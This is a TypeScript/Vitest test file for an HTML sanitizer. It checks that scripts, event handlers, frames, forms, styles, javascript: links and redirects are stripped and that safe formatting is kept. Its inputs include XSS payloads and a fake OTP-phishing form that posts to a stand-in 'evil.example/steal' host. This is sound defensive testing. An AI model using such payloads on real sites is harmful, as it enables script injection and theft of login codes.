import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './safe_html';

function sanitized(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.append(sanitizeHtml(html));
  return holder;
}

describe('HTML from the back end keeps nothing that runs, posts, restyles or loads a page', () => {
  it.each([
    ['a script', '<p>Hi</p><script>window.__ran = 1</script>', 'script'],
    ['an event handler', '<img src="https://pics.example/a.png" onerror="window.__ran = 1">', '[onerror]'],
    ['a handler on formatting', '<b onclick="window.__ran = 1">bold</b>', '[onclick]'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['a frame set', '<frameset><frame src="https://evil.example/"></frameset>', 'frame, frameset'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['an embed', '<embed src="https://evil.example/x.swf">', 'embed'],
    [
      'a form that asks for the code',
      '<form action="https://evil.example/steal" method="post"><p>Re-enter your OTP</p>' +
        '<input name="otp"><textarea></textarea><select><option>1</option></select>' +
        '<button type="submit">Send</button></form>',
      'form, input, textarea, select, option, button',
    ],
    ['a button outside a form', '<button formaction="https://evil.example/">Go</button>', 'button'],
    ['a style element', '<style>body { display: none }</style><p>Text</p>', 'style'],
    ['a style attribute', '<p style="position: fixed; inset: 0">Cover</p>', '[style]'],
    ['the app’s own class names and ids', '<p class="MuiButton-root" id="root">Looks</p>', '[class], [id]'],
    ['a base address', '<base href="https://evil.example/"><p>Text</p>', 'base'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta'],
    ['an svg with script', '<svg><script>window.__ran = 1</script></svg>', 'svg, script'],
    ['maths markup', '<math><mi>x</mi></math>', 'math'],
    ['a javascript: link', '<a href="javascript:window.__ran = 1">tap</a>', '[href]'],
    ['a link into the app itself', '<a href="/__stub/reset">tap</a><a href="#top">top</a>', '[href]'],
    [
      'a link of another scheme',
      '<a href="data:text/html,hi">tap</a><a href="mailto:a@b.example">m</a>',
      '[href]',
    ],
    ['a picture from a script address', '<img src="javascript:window.__ran = 1" alt="x">', '[src]'],
  ])('%s is taken out', (_case, html, selector) => {
    const holder = sanitized(html);
    expect(holder.querySelector(selector)).toBeNull();
  });

  it('keeps formatting, lists, headings, tables and pictures', () => {
    const holder = sanitized(
      '<h2>Checks</h2><p>Read the <strong>agreement</strong> and <em>visit</em>.</p>' +
        '<ul><li>One</li><li>Two</li></ul><ol><li>First</li></ol>' +
        '<table><thead><tr><th scope="col">Fee</th></tr></thead><tbody><tr><td colspan="2">2%</td></tr></tbody></table>' +
        '<img src="https://pics.example/site.png" alt="Site" width="320">' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="Inline">',
    );
    expect(holder.querySelector('h2')).toHaveTextContent('Checks');
    expect(holder.querySelector('strong')).toHaveTextContent('agreement');
    expect(holder.querySelector('em')).toHaveTextContent('visit');
    expect(holder.querySelectorAll('li')).toHaveLength(3);
    expect(holder.querySelector('th')).toHaveAttribute('scope', 'col');
    expect(holder.querySelector('td')).toHaveAttribute('colspan', '2');
    const [picture, inline] = holder.querySelectorAll('img');
    expect(picture).toHaveAttribute('src', 'https://pics.example/site.png');
    expect(picture).toHaveAttribute('width', '320');
    expect(inline).toHaveAttribute('src', 'data:image/png;base64,iVBORw0KGgo=');
  });

  it('opens a web link outside the app, whatever target it asked for, and keeps the words of the rest', () => {
    const holder = sanitized(
      '<a href="https://elsewhere.example/register" target="_self" rel="opener">the register</a>' +
        '<a href="HTTP://old.example/">old site</a><a href="javascript:void 0" target="_blank">nowhere</a>',
    );
    const [web, upperCase, nowhere] = holder.querySelectorAll('a');
    for (const link of [web, upperCase]) {
      expect(link).toHaveAttribute('target', '_blank');
      expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    }
    expect(web).toHaveAttribute('href', 'https://elsewhere.example/register');
    expect(nowhere).toHaveTextContent('nowhere');
    expect(nowhere).not.toHaveAttribute('href');
    expect(nowhere).not.toHaveAttribute('target');
  });

  it('gives plain text back unchanged and an empty text as nothing', () => {
    expect(sanitized('Fees & charges < 2%').textContent).toBe('Fees & charges < 2%');
    expect(sanitized('').childNodes).toHaveLength(0);
  });
});
